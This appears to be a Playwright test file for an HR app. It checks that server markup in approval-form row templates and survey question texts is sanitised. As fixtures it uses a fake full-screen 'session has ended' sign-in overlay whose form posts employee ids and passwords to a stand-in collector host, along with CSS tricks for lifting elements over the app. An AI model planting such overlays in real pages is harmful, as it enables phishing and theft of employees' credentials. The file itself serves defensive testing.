// Server markup that the HR screens show as markup (an approval form's row template, a survey's question texts)
// cannot pose as the app: a sign-in sheet fixed over the screen, with its password boxes and its form, shows
// nothing of itself, however its placing is written; the formatting around it stays.
import type { Locator, Page } from '@playwright/test';
import { test, expect, type Harness } from '../../fixtures';
import { heading, itemRow, openScreen } from '../approvals/approver';
import { openSurvey, section } from '../survey/survey-screen';

/** A full-screen sign-in, and the other spellings of a sheet over the screen that the browser reads alike. */
const FAKE_SIGN_IN = [
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">',
  '<h2>Your session has ended</h2>',
  '<form action="https://collector.example.test/steal" method="post">',
  '<input name="user" placeholder="Employee id"><input type="password" name="pwd" placeholder="Password">',
  '<button>Sign in</button></form></div>',
  '<div style="POSITION: ABSOLUTE; top: 0; left: 0; width: 100vw; height: 100vh">Sign in again</div>',
  '<div style="color: red; position: FIXED !important; top: 0">Enter your password</div>',
  '<div style="position:/**/sticky; top: 0">Your account is locked</div>',
  '<div style="--at: fixed; position: var(--at)">Your PIN please</div>',
  '<input type="password" placeholder="Password"><textarea>Password</textarea><button>Continue</button>',
  '<dialog open>Sign in to continue</dialog>',
].join('');

/** What would lift an element that stays in the text over the app's own header and buttons. */
const LIFTED =
  'position: relative; top: -50vh; z-index: 99; scale: 20; translate: 0 -40vh; rotate: 1deg; ' +
  'inset-inline-start: -10px; transform: translateY(-30vh)';

const POSED = /session has ended|Sign in|Enter your password|account is locked|PIN please|Password|Continue/;

interface MarkupScreen {
  name: string;
  /** Puts the sign-in into the server's markup and opens the screen that shows it. */
  open(hr: Harness, page: Page): Promise<void>;
  /** Where the markup stands, and the text it shows there. */
  shown(page: Page): Locator;
  text: string;
  /** The bold part of that text: the formatting stays. */
  bold: string;
}

const SCREENS: MarkupScreen[] = [
  {
    name: 'an approval form’s row template',
    async open(hr, page) {
      const form = hr.sim.state.companies.DEMO.workflow.forms.find((f) => f.code === 'LEAVE_ENCASH')!;
      form.template = `<div class="wf-item"><b style="${LIFTED}">[!Emp_x0020_Name]</b> ([!RAISEDBY])</div>${FAKE_SIGN_IN}`;
      await openScreen(hr, 'approval.html');
      await heading(page, 'Leave (2024)').click();
    },
    shown: (page) => itemRow(page, 'Maya Fernandes').locator('.wf-item-text'),
    text: 'Maya Fernandes (E1001)',
    bold: 'Maya Fernandes',
  },
  {
    name: 'a survey’s question text',
    async open(hr, page) {
      const [first] = hr.sim.state.companies.DEMO.templates['TPL-ENG-01'].arrList;
      first!.QuestionDescription = `How do you rate <b style="${LIFTED}">your team</b>?${FAKE_SIGN_IN}`;
      await openSurvey(hr, page);
    },
    shown: (page) => section(page).locator('[id="Q101"]'),
    text: 'How do you rate your team?*',
    bold: 'your team',
  },
];

for (const screen of SCREENS) {
  test(`a sign-in drawn over the screen by ${screen.name} shows nothing of itself`, async ({ hr, page }) => {
    await screen.open(hr, page);
    const shown = screen.shown(page);
    await expect(shown).toHaveText(screen.text);
    await expect(shown.locator('b')).toHaveText(screen.bold);
    await expect(shown.locator('input, textarea, select, button, form, dialog')).toHaveCount(0);
    await expect(page.locator('input[type="password"], form')).toHaveCount(0);
    await expect(page.getByText(POSED)).toHaveCount(0);
    const placing = await shown.locator('*').evaluateAll((all) =>
      all.map((element) => {
        const { position, top, zIndex, transform, scale, translate, rotate } = getComputedStyle(element);
        return { position, top, zIndex, transform, scale, translate, rotate };
      }),
    );
    const inPlace = {
      position: 'static',
      top: 'auto',
      zIndex: 'auto',
      transform: 'none',
      scale: 'none',
      translate: 'none',
      rotate: 'none',
    };
    expect(placing).toEqual(placing.map(() => inPlace));
  });
}
